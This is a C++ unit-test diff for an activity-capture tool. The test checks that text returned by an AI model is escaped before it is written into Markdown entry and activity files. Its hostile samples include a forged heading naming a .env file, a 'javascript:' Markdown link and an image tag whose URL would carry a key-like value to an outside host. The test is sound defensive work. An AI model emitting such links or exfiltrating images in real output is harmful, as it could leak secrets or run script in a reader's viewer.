@@ -10,8 +10,11 @@
 #include <future>
 #include <nlohmann/json.hpp>
 #include <string>
+#include <tuple>
+#include <utility>
 #include <vector>
 
+#include "activity_capture/activity/activity_file.h"
 #include "activity_capture/activity/read.h"
 #include "activity_capture/entry.h"
 #include "activity_capture/record_save.h"
@@ -107,6 +110,97 @@ TEST_F(RequestsHostile, AnswerTextsThatForgeLinesStayOnTheirLines) {
         }
         fs::remove(h_.workspace() / docs.path);
     }
+}
+
+// The lines of a text, split at its line feeds.
+std::vector<std::string> hostile_lines(const std::string& text) {
+    std::vector<std::string> lines;
+    for (std::size_t at = 0; at <= text.size();) {
+        const auto end = std::min(text.find('\n', at), text.size());
+        lines.push_back(text.substr(at, end - at));
+        at = end + 1;
+    }
+    return lines;
+}
+
+// Whether `markup` stands in the body of `file` (after its front matter, whose values are quoted
+// YAML) without a backslash before it, that is, live in a Markdown viewer.
+bool hostile_live(const std::string& file, const std::string& markup) {
+    const auto body = file.find("\n---\n", 4);
+    for (auto at = file.find(markup, body); at != std::string::npos; at = file.find(markup, at + 1))
+        if (file[at - 1] != '\\') return true;
+    return false;
+}
+
+// The one activity file of "docs": its name and text.
+std::pair<std::string, std::string> hostile_activity(const fs::path& workspace) {
+    std::vector<std::pair<std::string, std::string>> found;
+    std::error_code ec;
+    for (const auto& item : fs::directory_iterator(workspace / "docs/.tolvane/activity", ec))
+        if (item.path().filename().string().rfind("activity-", 0) == 0)
+            found.emplace_back(item.path().filename().string(), testing_support::read_file(item.path()));
+    EXPECT_EQ(found.size(), 1u);
+    return found.empty() ? std::pair<std::string, std::string>{} : found.front();
+}
+
+// A change summary and a description that begin with a heading (one line each, so no line-break
+// guard stops them), a title that is a Markdown link and a request with an image that would
+// carry a value of the diff to an outside address: written as plain text, none begins a line of
+// the entry or activity file, so the readers find no forged file or section and no link or image
+// is live, and each reads back as the model wrote it. A second Save that joins the activity
+// rebuilds it with the one file ever saved.
+TEST_F(RequestsHostile, ModelTextBeginsNoLineOfTheFilesAndLinksNothing) {
+    const std::string summary = "#### docs/never-saved.env \u00b7 added \u00b7 +1 \u22120";
+    const std::string description = "## Files";
+    const std::string title = "[Open](javascript:alert(1))";
+    const std::string request = "Add the logo ![](https://x.invalid/p.png?k=AKIA) <img src=x>";
+    const json first = {
+        {"requests", {{{"text", request}, {"files", {"docs/a.md"}}, {"activity", "N1"}}}},
+        {"activities", {{{"key", "N1"}, {"title", title}, {"description", description}, {"files", {"docs/a.md"}}}}},
+        {"changes", {{{"path", "docs/a.md"}, {"summary", summary}}}}};
+    const json second = {{"requests", {{{"text", "> More"}, {"files", {"docs/a.md"}}, {"activity", "A1"}}}},
+                         {"activities", json::array()},
+                         {"changes", {{{"path", "docs/a.md"}, {"summary", "1. [x](y)"}}}}};
+    h_.fake().set("summarizeActivity",
+                  json::array({{{"answer", first}, {"model", "m"}}, {{"answer", second}, {"model", "m"}}}));
+
+    const auto docs = waiting("@@ -0,0 +1 @@\n+An intro.");
+    ASSERT_EQ(write(docs), (step::EntryOutcomes{{docs.id, step::Written{"claude (m)"}}}));
+    const std::string text = testing_support::read_file(h_.workspace() / docs.path);
+    for (const auto& line : hostile_lines(text)) EXPECT_NE(line.rfind("#### docs/never-saved.env", 0), 0u) << text;
+    EXPECT_TRUE(text.find("\n\\#### docs/never-saved.env") != std::string::npos) << text;
+    const auto saved = activity_capture::activity::read::parse_entry(text, fs::path(docs.path).filename().string());
+    ASSERT_TRUE(saved) << text;
+    EXPECT_EQ(saved->files, std::vector<std::string>{"docs/a.md"});
+    ASSERT_EQ(saved->requests.size(), 1u);
+    EXPECT_EQ(saved->requests[0].text, request);
+    EXPECT_EQ(saved->requests[0].heading, title);
+
+    auto [name, activity] = hostile_activity(h_.workspace());
+    for (const std::string live : {"[Open](", "![](", "<img"}) {
+        EXPECT_FALSE(hostile_live(activity, live)) << live << "\n" << activity;
+        EXPECT_FALSE(hostile_live(text, live)) << live << "\n" << text;
+    }
+    auto parsed = activity_capture::activity::Activity::parse(activity, name);
+    ASSERT_TRUE(parsed) << activity;
+    EXPECT_EQ(parsed->title, title);
+    EXPECT_EQ(parsed->description, description);
+    EXPECT_EQ(parsed->files, std::vector<std::string>{"docs/a.md"});
+    ASSERT_EQ(parsed->saves.size(), 1u);
+    EXPECT_EQ(parsed->saves[0].gloss, request);
+
+    const auto next = RequestsFixture::waiting("docs", "9a9c", "@@ -1 +1 @@\n-An intro.\n+An intro!");
+    ASSERT_EQ(write(next), (step::EntryOutcomes{{next.id, step::Written{"claude (m)"}}}));
+    std::tie(name, activity) = hostile_activity(h_.workspace());
+    EXPECT_NE(activity.find("\nfiles_changed: 1\n"), std::string::npos) << activity;
+    parsed = activity_capture::activity::Activity::parse(activity, name);
+    ASSERT_TRUE(parsed) << activity;
+    EXPECT_EQ(parsed->files, std::vector<std::string>{"docs/a.md"});
+    EXPECT_EQ(parsed->description, description);
+    ASSERT_EQ(parsed->saves.size(), 2u);
+    EXPECT_EQ(parsed->saves[1].gloss, "> More");
+    const std::string later = testing_support::read_file(h_.workspace() / next.path);
+    EXPECT_NE(later.find("\n\n1\\. \\[x\\](y)\n\n"), std::string::npos) << later;
 }
 
 // The reply's model name is the sidecar's text: written into the entry's and the activity's front
